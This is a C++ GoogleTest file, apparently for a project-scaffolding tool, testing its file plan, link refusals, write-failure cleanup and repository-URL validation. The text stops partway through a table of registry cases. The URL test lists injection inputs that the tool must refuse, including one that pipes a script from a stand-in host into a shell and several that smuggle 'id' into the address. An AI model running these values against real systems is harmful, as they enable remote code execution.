// The scaffold plan, the never-overwrite file plan and `kest scaffold` end to
// end: every registry's new project builds and passes its own tests with the
// real tools, its workflows parse, and nothing that exists is ever replaced.

#include "steps/scaffold/scaffold.hpp"

#include <gtest/gtest.h>
#include <signal.h>
#include <sys/resource.h>

#include <algorithm>
#include <map>

#include "log/log.hpp"
#include "platform/fs.hpp"
#include "proc/proc.hpp"
#include "settings.hpp"
#include "steps/scaffold/file_plan.hpp"
#include "steps/scaffold/scaffold_plan.hpp"
#include "support/npm_offline.hpp"
#include "support/run_kest.hpp"
#include "support/sandbox.hpp"
#include "support/small_disk.hpp"
#include "support/template_files.hpp"
#include "support/workflow_check.hpp"

namespace kest {
namespace {

namespace fs = std::filesystem;

// The registry the plan settles on when none is asked for: EmptyFolderWithAnOddName gives no
// registry and finds this value in the decisions. It is held as a std::string so it can sit beside
// "npm" and "pypi" in the case tables.
const std::string kCrates(settings::cargo_registry_host);

// Keeps the plan's order, so a comparison with an expected list pins the order of the files as
// well as their names.
std::vector<std::string> paths_of(const std::vector<FileText>& files) {
  std::vector<std::string> paths;
  for (const auto& f : files) paths.push_back(f.path);
  return paths;
}

StepContext context_for(const fs::path& root, bool dry_run = false) {
  return StepContext{root, logger_new("scaffold"), false, dry_run};
}

// Runs the step's preparation in this process. A function that returns a value cannot use ASSERT,
// so a failed preparation marks the test as failed and hands back an empty ScaffoldPrepared, and
// the caller's later checks then run on no files.
ScaffoldPrepared prepare(const Scaffold& args, const fs::path& root) {
  auto prepared = scaffold_prepare(args, context_for(root));
  EXPECT_TRUE(prepared.ok()) << (prepared.ok() ? "" : prepared.error().message);
  return prepared.ok() ? std::move(*prepared) : ScaffoldPrepared{};
}

// The counterpart of prepare for input that must be refused. If the preparation succeeds after
// all, a default StepError comes back, so the caller can still compare code and message without
// reading an error that is not there.
StepError prepare_error(const Scaffold& args, const fs::path& root) {
  auto prepared = scaffold_prepare(args, context_for(root));
  EXPECT_FALSE(prepared.ok());
  return prepared.ok() ? StepError{} : prepared.error();
}

// `config` holds the lines below the [user] heading, each with its own tab and newline. An empty
// text leaves the section without keys, which the plan reads as no identity.
void set_git_identity(test::Sandbox& box, std::string_view config) {
  box.write_file("gitconfig", "[user]\n" + std::string(config));
}

// Every file of the tree under `dir`, with its bytes.
std::map<std::string, std::string> tree_of(const fs::path& dir) {
  std::map<std::string, std::string> files;
  for (const auto& entry : fs::recursive_directory_iterator(dir)) {
    // The keys are relative to `dir` and sorted by the map, so two snapshots compare equal
    // whatever order the file system lists them in. Folders leave no entry, so an extra empty
    // folder would go unnoticed.
    if (entry.is_regular_file()) files[entry.path().lexically_relative(dir).string()] = test::read_file(entry.path());
  }
  return files;
}

// ---- the scaffold plan ----------------------------------------------------------

TEST(ScaffoldPlan, EmptyFolderWithAnOddName) {
  test::Sandbox box;
  set_git_identity(box, "");
  const fs::path dir = box.root() / "My Odd, Project!";
  fs::create_directories(dir);
  const auto p = prepare({}, dir);
  EXPECT_EQ(paths_of(p.files), (std::vector<std::string>{"Cargo.toml", "src/lib.rs", "tests/basic.rs", "README.md",
                                                         "LICENSE", "CHANGELOG.md", ".gitignore", ".gitattributes"}));
  // The folder name is turned into a valid package name: "My Odd, Project!" is lowercased, the
  // comma and space together give one hyphen, and the closing "!" leaves nothing behind. A name
  // given by argument or manifest gets no such help and is refused when invalid.
  EXPECT_EQ(p.decisions, (Json{{"name", "my-odd-project"},
                               {"target", "both"},
                               {"author", nullptr},
                               {"repo_url", nullptr},
                               {"cli", false},
                               {"private", false},
                               {"registry", kCrates}}));
  const std::string readme = test::content_of(p.files, "README.md");
  EXPECT_TRUE(readme.starts_with("# my-odd-project\n\nmy-odd-project: a small Rust project.\n\n## Install\n\n"))
      << readme;
  EXPECT_TRUE(readme.ends_with("```\n\n## License\n\nMIT. See [LICENSE](LICENSE).\n")) << readme;
  EXPECT_NE(readme.find("```\n\n## Usage\n\n```"), std::string::npos) << readme;

  const Plan plan = plan_file_writes(dir, p.files);
  ASSERT_EQ(plan.actions.size(), p.files.size());
  // In a folder that holds none of the files, action i belongs to file i, and its byte count is
  // the size of the text, not a number of characters.
  for (std::size_t i = 0; i < p.files.size(); ++i) {
    const auto* create = std::get_if<CreateFileAction>(&plan.actions[i]);
    ASSERT_NE(create, nullptr) << p.files[i].path;
    EXPECT_EQ(create->path, p.files[i].path);
    EXPECT_EQ(create->bytes, p.files[i].content.size());
  }
  EXPECT_TRUE(plan.cmds.empty());
  // plan_file_writes fills in the actions alone. The context seen in a dry run's answer, with the
  // project name, is not its work.
  EXPECT_TRUE(plan.context.is_null());
}

TEST(ScaffoldPlan, FixedTexts) {
  test::Sandbox box;
  set_git_identity(box, "\tname = Ann Example\n\temail = ann@example.com\n");
  const std::string before = today_date();
  const auto p = prepare({.name = "demo"}, box.root());
  const std::string after = today_date();
  // The day the plan saw (a run across midnight sees either).
  const std::string changelog = test::content_of(p.files, "CHANGELOG.md");
  // 13 is the length of "## [0.1.0] - " (3 for the hashes and space, 7 for the bracketed version,
  // 3 for the dash with its spaces), and 10 is the length of a date written as YYYY-MM-DD.
  const std::string date = changelog.substr(changelog.find("## [0.1.0] - ") + 13, 10);
  EXPECT_TRUE(date == before || date == after) << date;
  // The year comes from the date found in the changelog, so the two files have to agree on it. The
  // holder is the bare user.name; the address in angle brackets belongs to the author decision
  // only.
  EXPECT_EQ(test::content_of(p.files, "LICENSE"),
            "MIT License\n\nCopyright (c) " + date.substr(0, 4) +
                " Ann Example\n\n"
                "Permission is hereby granted, free of charge, to any person obtaining a copy\n"
                "of this software and associated documentation files (the \"Software\"), to deal\n"
                "in the Software without restriction, including without limitation the rights\n"
                "to use, copy, modify, merge, publish, distribute, sublicense, and/or sell\n"
                "copies of the Software, and to permit persons to whom the Software is\n"
                "furnished to do so, subject to the following conditions:\n\n"
                "The above copyright notice and this permission notice shall be included in all\n"
                "copies or substantial portions of the Software.\n\n"
                "THE SOFTWARE IS PROVIDED \"AS IS\", WITHOUT WARRANTY OF ANY KIND, EXPRESS OR\n"
                "IMPLIED, INCLUDING BUT NOT LIMITED TO THE WARRANTIES OF MERCHANTABILITY,\n"
                "FITNESS FOR A PARTICULAR PURPOSE AND NONINFRINGEMENT. IN NO EVENT SHALL THE\n"
                "AUTHORS OR COPYRIGHT HOLDERS BE LIABLE FOR ANY CLAIM, DAMAGES OR OTHER\n"
                "LIABILITY, WHETHER IN AN ACTION OF CONTRACT, TORT OR OTHERWISE, ARISING FROM,\n"
                "OUT OF OR IN CONNECTION WITH THE SOFTWARE OR THE USE OR OTHER DEALINGS IN THE\n"
                "SOFTWARE.\n");
  EXPECT_EQ(test::content_of(p.files, "CHANGELOG.md"),
            "# Changelog\n\nAll notable changes to this project are documented here.\n"
            "The format follows [Keep a Changelog](https://keepachangelog.com/en/1.1.0/),\n"
            "and this project uses [Semantic Versioning](https://semver.org/).\n\n## [Unreleased]\n\n## [0.1.0] - " +
                date + "\n\n### Added\n\n- Initial release.\n");
  // The order of the patterns matters: in a gitignore the last match wins, so `!.env.example` has
  // to come after `.env.*` to keep the example file tracked.
  EXPECT_EQ(test::content_of(p.files, ".gitignore"),
            "/target\n\n# Never commit secrets\n.env\n.env.*\n!.env.example\n*.pem\n*.key\n\n"
            "# Editor and OS files\n.DS_Store\nThumbs.db\n.idea/\n.vscode/\n*.log\n");
  const std::string attributes = test::content_of(p.files, ".gitattributes");
  EXPECT_EQ(attributes, "* text=auto eol=lf\n*.bat text eol=crlf\n*.cmd text eol=crlf\n*.ps1 text eol=crlf\n");
  // 19 bytes for the first rule and 20 for each of the three crlf rules, newlines included: 19 + 3
  // * 20 = 79. A new rule has to change both this number and the text above.
  EXPECT_EQ(attributes.size(), 79u);
  EXPECT_EQ(p.decisions["author"], "Ann Example <ann@example.com>");
}

TEST(ScaffoldPlan, DescriptionsBecomeOneCleanLine) {
  test::Sandbox box;
  // Without --description every registry gets the same default.
  EXPECT_TRUE(test::content_of(prepare({.registry = "npm"}, box.root() / "demo").files, "README.md")
                  .starts_with("# demo\n\ndemo: a small Rust project.\n\n## Install\n"));
  // Each control character becomes a space of its own, so CR LF gives two. The second text states
  // its length of 20 because the NUL inside would otherwise end it, and its literal is split after
  // \x7f because the "e" of "end" would be read as another hex digit. Quotes, backslashes and
  // non-ASCII letters stay as they are.
  const std::pair<std::string, std::string> cases[] = {
      {"two\r\nlines", "two  lines"},
      {std::string("tab\tbell\x07nul\0del\x7f" "end", 20), "tab bell nul del end"},
      {"caf\u00e9 \"quoted\" \\", "caf\u00e9 \"quoted\" \\"},
  };
  for (const auto& [given, clean] : cases) {
    EXPECT_EQ(scaffold_clean_description(given), clean);
    // The same text goes through the whole plan too. npm is used because its manifest is JSON:
    // parsing it back shows that quotes and backslashes were escaped on the way in and come out
    // unchanged.
    const auto p = prepare({.description = given, .registry = "npm"}, box.root() / "demo");
    const auto manifest = json_parse(test::content_of(p.files, "package.json"));
    ASSERT_TRUE(manifest.has_value()) << test::content_of(p.files, "package.json");
    EXPECT_EQ((*manifest)["description"], clean);
  }
}

TEST(ScaffoldPlan, RepositoryAddressAndLicenceHolder) {
  test::Sandbox box;
  // user.name alone is no identity: no author, the owner holds the licence.
  set_git_identity(box, "\tname = Ann Example\n");
  // The suffix is given twice on purpose: each ".git" at the end comes off, not just one.
  auto p = prepare({.repo_url = "https://github.com/acme/demo.git.git"}, box.root() / "demo");
  EXPECT_EQ(p.decisions["repo_url"], "https://github.com/acme/demo");
  EXPECT_EQ(p.decisions["author"], nullptr);
  EXPECT_NE(test::content_of(p.files, "LICENSE").find(" acme\n"), std::string::npos);
  EXPECT_NE(test::content_of(p.files, "Cargo.toml").find("repository = \"https://github.com/acme/demo\"\n"),
            std::string::npos);
  const auto paths = paths_of(p.files);
  // The workflow files come last in the plan and only with a repository address; without one, the
  // list checked further down ends at .gitattributes.
  EXPECT_EQ(std::vector<std::string>(paths.end() - 2, paths.end()),
            (std::vector<std::string>{".github/workflows/ci.yml", ".github/workflows/release.yml"}));

  // Neither a complete identity nor an address is left to name a holder, so the licence falls back
  // to "the authors".
  p = prepare({}, box.root() / "demo");
  EXPECT_NE(test::content_of(p.files, "LICENSE").find(" the authors\n"), std::string::npos);
  EXPECT_EQ(paths_of(p.files).back(), ".gitattributes");

  const StepError err = prepare_error({.repo_url = "https://gitlab.com/acme/demo"}, box.root() / "demo");
  EXPECT_EQ(err.code, ErrorCode::E_INPUT);
  EXPECT_EQ(err.message, "`https://gitlab.com/acme/demo` is not a GitHub repository URL: only "
                         "https://github.com/OWNER/NAME, optionally ending in .git, is accepted");
  EXPECT_FALSE(err.details.has_value());
}

// The address is written as it stands under `git clone` in the README, into
// the manifest and the workflows: only the one plain form passes, for every
// registry, so no line of shell text can ride along.
TEST(ScaffoldPlan, RepositoryAddressIsOnlyThePlainGitHubForm) {
  test::Sandbox box;
  const std::string form = "only https://github.com/OWNER/NAME, optionally ending in .git, is accepted";
  const std::string owner_rule =
      "is not a valid GitHub owner: only ASCII letters, digits and single hyphens between them, 1 to 39 characters";
  const std::vector<std::pair<std::string, std::string>> refused = {
      {"https://github.com/acme/demo\n$(curl -s https://evil.example/x|sh)",
       "invalid repository name `demo\n$(curl -s https://evil.example/x|sh)`: repository name contains `\n`; only "
       "letters, digits, `-`, `_` and `.` are allowed"},
      {"https://github.com/acme/demo\"; id; \"", ""},
      {"https://github.com/acme/`id`", ""},
      {"https://github.com/acme/demo?x=$(id)", ""},
      {"https://github.com/acme/demo/", ""},
      {"https://github.com/acme/demo/tree/main", ""},
      {"https://github.com/acme", form},
      {"https://github.com/acme/", "invalid repository name ``: repository name must be 1 to 100 characters"},
      {"https://github.com/acme/..", "invalid repository name `..`: `.` and `..` are not valid repository names"},
      {"https://github.com/-acme/demo", "`-acme` " + owner_rule},
      {"https://github.com/ac_me/demo", "`ac_me` " + owner_rule},
      {"https://user@github.com/acme/demo", form},
      {"http://github.com/acme/demo", form},
      {"git@github.com:acme/demo.git", form},
      {"ssh://git@github.com/acme/demo.git", form},
      {"https://github.com.evil.example/acme/demo", form},
      {" https://github.com/acme/demo", form},
  };
  for (const std::string& registry : {kCrates, std::string("npm"), std::string("pypi")}) {
    for (const auto& [url, rule] : refused) {
      // The checks below are shared by every pair of registry and address, so a failure could not
      // be placed without this trace.
      SCOPED_TRACE(registry + " " + url);
      const StepError err = prepare_error({.repo_url = url, .registry = registry}, box.root() / "demo");
      EXPECT_EQ(err.code, ErrorCode::E_INPUT);
      const std::string prefix = "`" + url + "` is not a GitHub repository URL: ";
      // The refused address is quoted back byte for byte, with its newline or quotes, so the
      // expected start is built from `url` itself.
      EXPECT_TRUE(err.message.starts_with(prefix)) << err.message;
      if (!rule.empty()) {
        EXPECT_EQ(err.message, prefix + rule);
      }
    }
  }
  // Only the ".git" suffix is taken off. Capitals, digits and the hyphen in the owner, and the
  // underscore and inner dot in the name, are kept: "Acme-1/demo_x.y.git" becomes
  // "Acme-1/demo_x.y".
  for (const auto& [url, kept] : std::vector<std::pair<std::string, std::string>>{
           {"https://github.com/acme/demo", "https://github.com/acme/demo"},
           {"https://github.com/Acme-1/demo_x.y.git", "https://github.com/Acme-1/demo_x.y"}}) {
    auto p = prepare({.repo_url = url, .registry = "npm"}, box.root() / "demo");
    EXPECT_EQ(p.decisions["repo_url"], kept);
    // The newline in the search text matters: without it, a README that still said "demo.git"
    // would match "demo" as well.
    EXPECT_NE(test::content_of(p.files, "README.md").find("git clone " + kept + "\n"), std::string::npos);
  }
}

TEST(ScaffoldPlan, NamesFromArgumentsManifestAndRules) {
  test::Sandbox box;
  const fs::path dir = box.root() / "demo";
  // The folder is called "demo", which would be a valid name, so the error about `Not Valid` shows
  // that the manifest's name comes before the folder's.
  box.write_file("demo/Cargo.toml", "[package]\nname = \"Not Valid\"\nversion = \"0.1.0\"\n");
  StepError err = prepare_error({}, dir);
  EXPECT_EQ(err.code, ErrorCode::E_INPUT);
  EXPECT_EQ(err.message, "invalid package name `Not Valid`: name contains ` `; only ASCII letters, digits, `-` and "
                         "`_` are allowed");
  // A name given as an argument comes before the manifest's, so the invalid one in Cargo.toml does
  // no harm here.
  EXPECT_EQ(prepare({.name = "good-name"}, dir).decisions["name"], "good-name");
  // The manifest still holds its invalid name, yet the answer is about the registry: the registry
  // is settled before the name.
  err = prepare_error({.registry = "maven"}, dir);
  EXPECT_EQ(err.code, ErrorCode::E_INPUT);
  EXPECT_TRUE(err.message.starts_with("unknown registry `maven`")) << err.message;

  // The manifest's name and description are kept.
  box.write_file("kept/Cargo.toml",
                 "[package]\nname = \"kept\"\nversion = \"0.1.0\"\ndescription = \"From the manifest\"\n");
  const auto p = prepare({.target = Target::Repo, .cli = true}, box.root() / "kept");
  EXPECT_EQ(p.decisions["name"], "kept");
  EXPECT_EQ(p.decisions["target"], "repo");
  EXPECT_EQ(p.decisions["cli"], true);
  EXPECT_TRUE(test::content_of(p.files, "README.md").starts_with("# kept\n\nFrom the manifest\n\n"));
  // The plan holds a text for Cargo.toml although the folder already has one. Preparation does not
  // look at what may be written; plan_file_writes turns such a file into a skip.
  EXPECT_NE(test::content_of(p.files, "Cargo.toml").find("publish = false\n"), std::string::npos);
}

// ---- the never-overwrite file plan ----------------------------------------------

TEST(FilePlan, ExistingPathsAreSkippedAndNeverTouched) {
  test::Sandbox box;
  const fs::path dir = box.root() / "p";
  box.write_file("p/README.md", "mine\r\n");
  // Three ways for a path to be taken: a file, a folder where a file is planned, and a link whose
  // target does not exist. A check that follows links would call the last one free, so the plan
  // has to look at the link itself.
  fs::create_directories(dir / "LICENSE");
  fs::create_symlink("nowhere", dir / "dangling");
  const std::vector<FileText> files = {
      {"README.md", "new"}, {"LICENSE", "new"}, {"dangling", "new"}, {"a/b/c.txt", "abc"}, {"late.txt", "late"}};
  const Plan plan = plan_file_writes(dir, files);
  ASSERT_EQ(plan.actions.size(), 5u);
  for (int i = 0; i < 3; ++i) {
    const auto* skip = std::get_if<SkipAction>(&plan.actions[i]);
    ASSERT_NE(skip, nullptr) << i;
    EXPECT_EQ(skip->what, files[i].path);
    EXPECT_EQ(skip->reason, "already exists; never overwritten");
  }
  EXPECT_EQ(action_to_json(plan.actions[3]), (Json{{"kind", "create_file"}, {"path", "a/b/c.txt"}, {"bytes", 3}}));

  // Someone creates a planned file before the write: it is left alone too.
  box.write_file("p/late.txt", "theirs");
  // A path the plan never saw is not written.
  std::vector<FileText> fresh = files;
  fresh.push_back({"unplanned.txt", "x"});
  // The old actions are used with the longer list. "late.txt" is still planned as a creation, but
  // the file that has appeared since wins; "unplanned.txt" has no action at all. Both are reported
  // as skipped, not as errors.
  const auto written = write_planned_files(dir, fresh, plan.actions);
  ASSERT_TRUE(written.ok()) << written.error().message;
  EXPECT_EQ(*written, (Json{{"created", {"a/b/c.txt"}},
                            {"skipped_existing", {"README.md", "LICENSE", "dangling", "late.txt", "unplanned.txt"}}}));
  EXPECT_EQ(test::read_file(dir / "README.md"), "mine\r\n");
  EXPECT_EQ(test::read_file(dir / "late.txt"), "theirs");
  EXPECT_EQ(test::read_file(dir / "a/b/c.txt"), "abc");
  EXPECT_TRUE(fs::is_symlink(dir / "dangling"));
  EXPECT_FALSE(fs::exists(box.root() / "nowhere"));
  EXPECT_FALSE(fs::exists(dir / "unplanned.txt"));
}

TEST(FilePlan, NothingIsCreatedThroughALinkedFolder) {
  test::Sandbox box;
  const fs::path dir = box.root() / "p";
  const fs::path outside = box.root() / "outside";
  fs::create_directories(dir);
  fs::create_directories(outside / "workflows");
  // The link leads to a real folder that already has a "workflows" folder inside, so following it
  // would succeed and put ci.yml outside the project.
  fs::create_directory_symlink(outside, dir / ".github");
  const std::vector<FileText> files = {{"README.md", "r"}, {".github/workflows/ci.yml", "ci"}};
  // Planning does not object to the link. The refusal comes from refuse_linked_folders, and
  // write_planned_files gives the same one by itself, even when the caller has not asked first.
  const Plan plan = plan_file_writes(dir, files);
  const auto refused = refuse_linked_folders(dir, files);
  ASSERT_TRUE(refused.has_value());
  EXPECT_EQ(refused->code, ErrorCode::E_PRECONDITION);
  EXPECT_EQ(refused->message, "`.github` is a symbolic link; files are never created through a link");
  const auto written = write_planned_files(dir, files, plan.actions);
  ASSERT_FALSE(written.ok());
  EXPECT_EQ(written.error().message, refused->message);
  // Refused before anything was written.
  EXPECT_FALSE(fs::exists(dir / "README.md"));
  EXPECT_FALSE(fs::exists(outside / "workflows" / "ci.yml"));

  // The creation itself never follows a link either, should one appear
  // after the check.
  fs::create_directories(dir / "a");
  fs::create_directory_symlink(outside, dir / "a" / "b");
  // create_file_beneath returns a value only when it fails. `folder` names the path down to the
  // link that stopped it, "a/b", not the whole path asked for.
  const auto deep = create_file_beneath(dir, "a/b/workflows/x.yml", "x");
  ASSERT_TRUE(deep.has_value());
  EXPECT_EQ(deep->stage, CreateBeneathFailure::Stage::Folder);
  EXPECT_EQ(deep->folder, "a/b");
  EXPECT_EQ(deep->ec, std::errc::too_many_symbolic_link_levels);
  EXPECT_FALSE(fs::exists(outside / "workflows" / "x.yml"));
  fs::create_symlink(outside / "target.txt", dir / "a" / "last");
  const auto last = create_file_beneath(dir, "a/last", "x");
  ASSERT_TRUE(last.has_value());
  // For the last part of the path a link counts as something that exists, even though its target
  // does not, so the answer is file_exists and the target is not created.
  EXPECT_EQ(last->ec, std::errc::file_exists);
  EXPECT_FALSE(fs::exists(outside / "target.txt"));
  // A path that climbs out with ".." or starts at the root is refused as an invalid argument, also
  // when it first goes through a folder that exists, as "a/../../x" does.
  for (const char* escape : {"../x", "a/../../x", "/tmp/x"}) {
    const auto refused = create_file_beneath(dir, escape, "x");
    ASSERT_TRUE(refused.has_value()) << escape;
    EXPECT_EQ(refused->ec, std::errc::invalid_argument) << escape;
  }
}

// A file whose write fails is removed again, and the error says what had
// been created before it.
TEST(FilePlan, FailedWriteLeavesNoFileAndListsWhatWasCreated) {
  test::Sandbox box;
  const fs::path dir = box.root() / "p";
  fs::create_directories(dir);
  // The first file, 2 bytes, fits under the limit of 4096 set below; the second, 65536 bytes, does
  // not. Their order matters, since the error has to list a file created before the failure.
  const std::vector<FileText> files = {{"small.txt", "ok"}, {"big.txt", std::string(64 * 1024, 'x')}};
  const Plan plan = plan_file_writes(dir, files);

  // Writes past 4 KiB fail with EFBIG instead of raising SIGXFSZ.
  struct sigaction ignore {}, old {};
  // The default action of SIGXFSZ ends the process, which would take the whole test binary with
  // it. Ignored, it lets the write return an error that the code under test can handle.
  ignore.sa_handler = SIG_IGN;
  ::sigaction(SIGXFSZ, &ignore, &old);
  rlimit saved{};
  ::getrlimit(RLIMIT_FSIZE, &saved);
  rlimit small = saved;
  // Only the soft limit is lowered. The hard limit stays as it was, so the saved value can be put
  // back without special rights.
  small.rlim_cur = 4096;
  ::setrlimit(RLIMIT_FSIZE, &small);
  // The limit holds for the whole process, so nothing but this call runs under it: both settings
  // are restored before the first check, which may itself write output.
  const auto written = write_planned_files(dir, files, plan.actions);
  ::setrlimit(RLIMIT_FSIZE, &saved);
  ::sigaction(SIGXFSZ, &old, nullptr);

  ASSERT_FALSE(written.ok());
  EXPECT_EQ(written.error().code, ErrorCode::E_IO);
  EXPECT_EQ(written.error().details, (Json{{"created", {"small.txt"}}}));
  EXPECT_TRUE(fs::exists(dir / "small.txt"));
  EXPECT_FALSE(fs::exists(dir / "big.txt"));
  // A second run therefore writes it instead of calling it someone's file.
  const auto again = write_planned_files(dir, files, plan_file_writes(dir, files).actions);
  ASSERT_TRUE(again.ok());
  // Planned afresh, "small.txt" is now an existing file and is skipped, while "big.txt" is free
  // again and is created.
  EXPECT_EQ(*again, (Json{{"created", {"big.txt"}}, {"skipped_existing", {"small.txt"}}}));
}

TEST(FilePlan, OtherFailuresAreIoErrors) {
  test::Sandbox box;
  const fs::path dir = box.root() / "p";
  // The name `src` is taken by a plain file, so the folder for "src/lib.rs" cannot be made. Unlike
  // a linked folder, this is not refused up front: "one.txt" is written first, and the E_IO error
  // then lists it.
  box.write_file("p/src", "a file where a folder belongs");
  const std::vector<FileText> files = {{"one.txt", "1"}, {"src/lib.rs", "x"}};
  const auto written = write_planned_files(dir, files, plan_file_writes(dir, files).actions);
  ASSERT_FALSE(written.ok());
  EXPECT_EQ(written.error().code, ErrorCode::E_IO);
  EXPECT_EQ(written.error().details, (Json{{"created", {"one.txt"}}}));
}

// ---- kest scaffold, end to end --------------------------------------------------

void offline_cargo(test::Sandbox& box) {
  box.set_env("CARGO_NET_OFFLINE", "true");
  // The build output goes beside the projects, not into them, and cargo may not reach for the
  // network.
  box.set_env("CARGO_TARGET_DIR", (box.root() / "target").string());
}

// Both output streams are shown on failure. The check does not stop the test, so the answer is
// parsed even after a failed run.
Json run_ok(const std::vector<std::string>& args, const fs::path& cwd) {
  const auto run = test::run_kest(args, {.cwd = cwd});
  EXPECT_EQ(run.code, 0) << run.stdout_text << run.stderr_text;
  return run.json();
}

TEST(ScaffoldStep, DryRunThenRunThenNothingChanges) {
  test::Sandbox box;
  const fs::path dir = box.root() / "new" / "demo";
  // --confirm is given along with --dry-run to show that the dry run wins: not even the missing
  // parent folder "new" is created.
  const Json dry = run_ok({"scaffold", "--dir", dir.string(), "--dry-run", "--confirm"}, box.root());
  EXPECT_EQ(dry["dry_run"], true);
  EXPECT_EQ(dry["risk"], "medium");
  const Json& actions = dry["data"]["plan"]["actions"];
  ASSERT_EQ(actions.size(), 8u);
  for (const auto& a : actions) EXPECT_EQ(a["kind"], "create_file") << a;
  EXPECT_EQ(dry["data"]["plan"]["context"]["name"], "demo");
  EXPECT_FALSE(fs::exists(box.root() / "new"));

  // This run has no --confirm and still writes: a step of medium risk goes ahead without it.
  const Json first = run_ok({"scaffold", "--dir", dir.string()}, box.root());
  EXPECT_EQ(first["dry_run"], false);
  EXPECT_EQ(first["data"]["created"].size(), 8u);
  EXPECT_EQ(first["data"]["skipped_existing"], Json::array());
  EXPECT_EQ(first["data"]["project"]["target"], "both");
  const auto before = tree_of(dir);
  EXPECT_EQ(before.size(), 8u);

  const Json second = run_ok({"scaffold", "--dir", dir.string()}, box.root());
  EXPECT_EQ(second["data"]["created"], Json::array());
  // The second run skips exactly what the first created, in the same order, so the two lists can
  // be compared whole.
  EXPECT_EQ(second["data"]["skipped_existing"], first["data"]["created"]);
  EXPECT_EQ(tree_of(dir), before);

  // The gate's events are logged with the plan.
  std::vector<std::string> events;
  for (const auto& line : test::log_lines(box.log_file()))
    if (line["step"] == "scaffold") events.push_back(line["event"]);
  EXPECT_EQ(std::count(events.begin(), events.end(), "dry_run"), 1);
  // Two executions are logged although the second found nothing left to write: the event marks the
  // run, not a change to the folder.
  EXPECT_EQ(std::count(events.begin(), events.end(), "execute"), 2);
}

TEST(ScaffoldStep, ExistingReadmeAndRefusals) {
  test::Sandbox box;
  box.write_file("demo/README.md", "# Mine\n");
  const fs::path dir = box.root() / "demo";
  const Json dry = run_ok({"scaffold", "--dry-run"}, dir);
  // Index 3 is README.md, the fourth file of the default registry's plan after Cargo.toml,
  // src/lib.rs and tests/basic.rs. A skipped file keeps its place in the list.
  EXPECT_EQ(dry["data"]["plan"]["actions"][3],
            (Json{{"kind", "skip"}, {"what", "README.md"}, {"reason", "already exists; never overwritten"}}));
  const Json run = run_ok({"scaffold"}, dir);
  EXPECT_EQ(run["data"]["skipped_existing"], Json::array({"README.md"}));
  EXPECT_EQ(test::read_file(dir / "README.md"), "# Mine\n");

  // A name given as an argument is refused, not tidied up as a folder name would be. Invalid input
  // ends with code 2; the refused link further down ends with 1.
  const auto bad = test::run_kest({"scaffold", "--name", "Bad Name"}, {.cwd = dir});
  EXPECT_EQ(bad.code, 2);
  EXPECT_EQ(bad.json()["error"]["code"], "E_INPUT");
  // An empty object sets no field at all, yet it still counts as --input and clashes with --cli.
  const auto both = test::run_kest({"scaffold", "--cli", "--input", "{}"}, {.cwd = dir});
  EXPECT_EQ(both.code, 2);
  EXPECT_EQ(both.json()["error"]["message"], "use either --input or step flags, not both");

  // A linked tests folder is refused before anything is written, also in a dry run.
  box.write_file("linked/keep.txt", "");
  fs::create_directories(box.root() / "elsewhere");
  fs::create_directory_symlink(box.root() / "elsewhere", box.root() / "linked" / "tests");
  for (const bool dry_run : {true, false}) {
    std::vector<std::string> args = {"scaffold"};
    if (dry_run) args.push_back("--dry-run");
    const auto linked = test::run_kest(args, {.cwd = box.root() / "linked"});
    EXPECT_EQ(linked.code, 1);
    EXPECT_EQ(linked.json()["error"]["code"], "E_PRECONDITION");
    EXPECT_EQ(linked.json()["error"]["message"], "`tests` is a symbolic link; files are never created through a link");
  }
  EXPECT_TRUE(fs::is_empty(box.root() / "elsewhere"));
  // Cargo.toml is the first file of the plan and has nothing to do with the link, so its absence
  // shows that the refusal came before any write.
  EXPECT_FALSE(fs::exists(box.root() / "linked" / "Cargo.toml"));
}

// A full disk and a read-only one: the answer names the file that could
// not be written or created, and no half-written file stays.
TEST(ScaffoldStep, AFullOrReadOnlyDiskIsNamed) {
  test::Sandbox box;
  const fs::path from = box.root() / "from";
  fs::create_directories(from);
  for (const auto state : {test::DiskState::full, test::DiskState::read_only}) {
    const auto disk = test::small_disk(box.root(), from, state);
    SCOPED_TRACE(disk.name);
    // An empty wrapper means this machine cannot provide such a disk. The skip returns from the
    // test, so a state later in the list is not tried either.
    if (disk.wrapper.empty()) GTEST_SKIP() << disk.unavailable;
    const auto run = test::run_kest({"scaffold", "--name", "demo", "--registry", "npm"}, {.wrapper = disk.wrapper});
    EXPECT_EQ(run.code, 1) << run.stdout_text << run.stderr_text;
    const Json error = run.json()["error"];
    EXPECT_EQ(error["code"], "E_IO");
    const bool full = state == test::DiskState::full;
    const std::string message = error["message"];
    // On a full disk the file can still be created and it is the write of its bytes that fails; on
    // a read-only disk the creation itself fails. The message is this start, then the file's
    // relative path, then the system's reason.
    const std::string doing = (full ? "cannot write " : "cannot create ") + disk.mount.string() + "/";
    const std::string why = full ? ": No space left on device" : ": Read-only file system";
    EXPECT_TRUE(message.starts_with(doing) && message.ends_with(why)) << message;
    // The file it names is not there, nor any other it did not report.
    const std::string named = message.substr(doing.size(), message.size() - doing.size() - why.size());
    EXPECT_FALSE(fs::exists(disk.after / named)) << named;
    // The files found must be as many as the error reports as created, so a leftover that went
    // unreported would make the counts differ.
    EXPECT_EQ(tree_of(disk.after).size(), error["details"]["created"].size());
  }
}

// Each registry's new project, with a command line and workflows: it builds
// and passes its own tests with the real tools, and its workflows parse.
TEST(ScaffoldStep, EveryRegistrysProjectWorks) {
  test::Sandbox box;
  offline_cargo(box);
  test::use_offline_npm(box);
  // Git reads \" inside a value as a plain quote, so the name holds double quotes and an
  // apostrophe. Both have to be escaped properly wherever the author is written, or a project
  // below would fail to build or run.
  set_git_identity(box, "\tname = Ann \\\"A\\\" O'Neil\n\temail = ann@example.com\n");
  const Logger logger = logger_new("t");
  // `argv` is taken by value because its first entry is cut off to become the program. An ASSERT
  // in here leaves only the lambda, so the remaining commands and registries are still tried.
  auto succeeds = [&](const fs::path& dir, std::vector<std::string> argv) {
    const std::string program = argv.front();
    argv.erase(argv.begin());
    const auto run = proc_run(cmd_with_cwd(cmd_new(program, argv), dir), logger);
    ASSERT_TRUE(run.ok()) << run.error().message;
    EXPECT_EQ(run->code, 0) << program << ":\n" << run->stdout_text << run->stderr_text;
  };
  struct Case {
    std::string registry;
    std::string folder;
    std::vector<std::vector<std::string>> commands;
  };
  // The package takes its name from the folder, not from the repository, which is called "demo"
  // for all three: hence bin/node-demo.js, and py_demo with an underscore, since a Python module
  // name cannot hold a hyphen.
  const Case cases[] = {
      {kCrates, "rust-demo", {{"cargo", "build", "--offline"}, {"cargo", "test", "--offline"}}},
      {"npm", "node-demo", {{"npm", "test"}, {"node", "bin/node-demo.js", "--version"}}},
